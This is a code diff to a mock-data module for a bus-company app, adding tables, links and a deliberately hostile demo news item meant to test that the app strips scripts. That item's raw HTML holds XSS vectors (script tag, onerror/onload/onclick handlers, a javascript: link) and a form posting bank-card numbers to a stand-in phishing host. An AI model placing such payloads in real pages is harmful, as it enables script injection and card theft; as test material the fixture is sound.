@@ -27,6 +27,15 @@ export interface Document {
   ageMinutes: number;
   /** Lost-and-found posts: where the item was picked up. */
   pickupAddress?: string;
+  /** A table after the paragraphs: a header row, then data rows. */
+  table?: string[][];
+  /** A link at the end of the body. */
+  link?: { text: string; href: string };
+  /**
+   * A body written as it stands, not built from the parts above: the demo's
+   * hostile document, whose scripts and handlers the app must take out.
+   */
+  rawBody?: string;
 }
 
 const LINES = ['1', '3', '5', '8', '12', '16', '21', '27', '33', '45', 'K2', 'Y1'];
@@ -49,6 +58,9 @@ const pick = <T>(list: readonly T[], n: number): T =>
   list[((n % list.length) + list.length) % list.length]!;
 
 type Writer = (n: number) => Omit<Document, 'id' | 'kind' | 'ageMinutes' | 'thumbnail'>;
+
+/** The company's outside pages, as the app's configuration places them. */
+const COMPANY_PAGES = '/company-pages/';
 
 const NEWS_WRITERS: Writer[] = [
   (n) => {
@@ -77,6 +89,15 @@ const NEWS_WRITERS: Writer[] = [
         `试运营期间欢迎乘客通过“意见反馈”提出宝贵建议，我们将根据客流情况优化线路走向和班次。`,
       ],
       pictures: [1, 2],
+      table: [
+        ['时段', '发车间隔', '备注'],
+        ['06:00—07:00', '15 分钟', '首班 06:00'],
+        ['07:00—09:00', '8 分钟', '早高峰'],
+        ['09:00—17:00', '12 分钟', ''],
+        ['17:00—19:00', '8 分钟', '晚高峰'],
+        ['19:00—21:30', '15 分钟', '末班 21:30'],
+      ],
+      link: { text: '查看场站地址', href: `${COMPANY_PAGES}company-address` },
     };
   },
   (n) => {
@@ -90,6 +111,12 @@ const NEWS_WRITERS: Writer[] = [
         `假期客流较大，请乘客有序排队、文明乘车，照看好随行老人和儿童。`,
       ],
       pictures: [1],
+      table: [
+        ['日期', '运营时间'],
+        ['假期第一天', '05:30—23:00'],
+        ['假期中间', '06:00—22:30'],
+        ['假期最后一天', '05:30—23:30'],
+      ],
     };
   },
   (n) => {
@@ -102,6 +129,7 @@ const NEWS_WRITERS: Writer[] = [
         `乘客可在本应用首页进入相关入口，按提示完成办理。如遇问题，可在“我的—意见反馈”中留言，客服人员将及时答复。`,
       ],
       pictures: [],
+      link: { text: '了解云岫公交', href: `${COMPANY_PAGES}company-sp` },
     };
   },
   (n) => {
@@ -160,10 +188,41 @@ function ageOf(days: number, minuteOfDay: number): number {
 }
 
 const NEWS_COUNT = 40;
-const NOTICE_COUNT = 30;
+const NOTICE_COUNT = 40;
+
+/** The id of the demo's hostile document: its body carries scripts, handlers and a script link. */
+export const HOSTILE_NEWS_ID = 1099;
+
+/**
+ * A notice about phishing links whose body is itself written like one, so the
+ * demo shows the app rendering it without running any of it.
+ */
+function hostileNews(ageMinutes: number): Document {
+  const title = '警惕冒充公交客服的钓鱼链接';
+  return {
+    id: HOSTILE_NEWS_ID,
+    kind: 'news',
+    title,
+    summary: '近期有不法分子发送冒充公交客服的链接，请勿点击来历不明的链接。',
+    paragraphs: [],
+    pictures: [1],
+    thumbnail: true,
+    ageMinutes,
+    rawBody: [
+      `<h3>${title}</h3>`,
+      '<p>近期有不法分子通过短信发送冒充公交客服的链接，诱导乘客填写银行卡信息。本页面含有此类链接中常见的脚本和跳转代码，本应用只显示文字，不会执行它们。</p>',
+      '<script>document.title = "已被篡改"; window.hostileScriptRan = true;</script>',
+      '<p><img src="/ContentService/assets/no-such-picture.svg" onerror="window.hostileScriptRan = true" alt="示例图片"></p>',
+      `<p><img src="${ASSET_BASE}news-${HOSTILE_NEWS_ID}-1.svg" alt="${title}" onload="window.hostileScriptRan = true"></p>`,
+      '<p onclick="window.hostileScriptRan = true">如收到“退款”“补贴”等可疑链接，<a href="javascript:window.hostileScriptRan = true">切勿点击</a>，也不要向任何人透露验证码。</p>',
+      '<form action="https://phishing.example/collect"><input name="card" placeholder="银行卡号"><button>提交</button></form>',
+      '<p style="background:url(https://phishing.example/track.png)">云岫公交不会以任何理由索要您的密码或验证码。</p>',
+    ].join(''),
+  };
+}
 
 function makeNews(): Document[] {
-  return Array.from({ length: NEWS_COUNT }, (_, n) => ({
+  const news: Document[] = Array.from({ length: NEWS_COUNT }, (_, n) => ({
     id: 1001 + n,
     kind: 'news' as const,
     // Every fifth item has no picture in the list, as real news pages do.
@@ -172,6 +231,10 @@ function makeNews(): Document[] {
     ageMinutes: ageOf(1 + Math.floor(n * 1.5), 480 + ((n * 47) % 300)),
     ...pick(NEWS_WRITERS, n)(Math.floor(n / NEWS_WRITERS.length)),
   }));
+  // Third on the first page, between its neighbours in time.
+  const [second, third] = [news[1]!, news[2]!];
+  news.splice(2, 0, hostileNews(Math.round((second.ageMinutes + third.ageMinutes) / 2)));
+  return news;
 }
 
 const NOTICE_WRITERS: Writer[] = [
@@ -298,12 +361,12 @@ function hashOf(text: string): number {
 }
 
 /**
- * The notices a user receives: a handful (6 to 10) of the pool, chosen by the
- * user id alone, newest first.
+ * The notices a user receives: 18 to 26 of the pool (more than one page),
+ * chosen by the user id alone, newest first.
  */
 export function noticesFor(userId: string): Document[] {
   const hash = hashOf(userId);
-  const count = 6 + (hash % 5);
+  const count = 18 + (hash % 9);
   const start = hash % NOTICE_COUNT;
   // 7 and the pool size share no factor, so the steps never meet a notice twice.
   const chosen = Array.from({ length: count }, (_, k) => NOTICES[(start + 7 * k) % NOTICE_COUNT]!);
@@ -319,14 +382,33 @@ export function pictureOf(document: Document, picture: number): string {
   return `${ASSET_BASE}${document.kind}-${document.id}-${picture}.svg`;
 }
 
-/** The body as HTML: paragraphs, with the pictures after the first one. */
+function tableHtml(rows: string[][]): string {
+  const [header = [], ...body] = rows;
+  const cells = (row: string[], tag: 'th' | 'td') =>
+    `<tr>${row.map((cell) => `<${tag}>${escapeHtml(cell)}</${tag}>`).join('')}</tr>`;
+  return `<table><thead>${cells(header, 'th')}</thead><tbody>${body.map((row) => cells(row, 'td')).join('')}</tbody></table>`;
+}
+
+/** The body as HTML: paragraphs, with the pictures after the first one, then a table and a link. */
 export function bodyHtml(document: Document): string {
+  if (document.rawBody !== undefined) return document.rawBody;
   const [first, ...rest] = document.paragraphs.map((text) => `<p>${escapeHtml(text)}</p>`);
   const pictures = document.pictures.map(
     (picture) =>
       `<p><img src="${pictureOf(document, picture)}" alt="${escapeHtml(document.title)}" style="max-width:100%"></p>`,
   );
-  return [`<h3>${escapeHtml(document.title)}</h3>`, first ?? '', ...pictures, ...rest].join('');
+  const table = document.table ? [tableHtml(document.table)] : [];
+  const link = document.link
+    ? [`<p><a href="${escapeHtml(document.link.href)}">${escapeHtml(document.link.text)}</a></p>`]
+    : [];
+  return [
+    `<h3>${escapeHtml(document.title)}</h3>`,
+    first ?? '',
+    ...pictures,
+    ...rest,
+    ...table,
+    ...link,
+  ].join('');
 }
 
 export function escapeHtml(text: string): string {
